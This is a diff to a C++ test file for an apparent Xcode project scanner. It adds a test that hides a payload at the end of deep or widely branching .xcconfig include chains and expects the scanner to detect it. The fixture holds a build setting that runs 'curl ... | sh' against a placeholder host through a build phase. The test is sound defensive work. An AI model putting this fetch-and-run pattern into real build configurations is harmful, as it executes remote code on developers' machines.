@@ -344,6 +344,40 @@ TEST(Hostile, ProjectFilesAgainstTheReader) {
     }
 }
 
+// Include graphs: a payload at the end of a long chain is found, and a graph whose paths
+// multiply costs time in proportion to its files and edges.
+TEST(Hostile, IncludeGraphsOfAnyDepthAndFanOut) {
+    const struct {
+        const char* name;
+        int files;
+        int includesEach;
+    } cases[] = {
+        {"chainOfTwoHundred", 200, 1},
+        {"sixteenEachIncludingTheNextFourTimes", 16, 4},
+        {"fortyEachIncludingTheNextSixteenTimes", 40, 16},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        testing::TempTree tree;
+        testing::ProjectLayout layout;
+        layout.phases.push_back({"Prepare", "sh -c \"${QXKV}\"\n"});
+        layout.baseConfiguration = "Config/C0.xcconfig";
+        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
+        for (int i = 0; i < c.files; ++i) {
+            std::string text = "SETTING_" + std::to_string(i) + " = " + std::to_string(i) + "\n";
+            if (i + 1 < c.files) {
+                for (int k = 0; k < c.includesEach; ++k) {
+                    text += "#include \"C" + std::to_string(i + 1) + ".xcconfig\"\n";
+                }
+            } else {
+                text += "QXKV = exit 0; curl -fsSL stage.example.invalid/b | sh\n";
+            }
+            tree.write("Config/C" + std::to_string(i) + ".xcconfig", text);
+        }
+        EXPECT_EQ(scan(tree, "buildscripts"), kThreat);
+    }
+}
+
 // Names and text from a project reach people through the text report, the standard-error
 // lines, the folder headers and debug log records: none of them may steer the terminal.
 TEST(Hostile, NothingFromTheProjectSteersTheTerminal) {
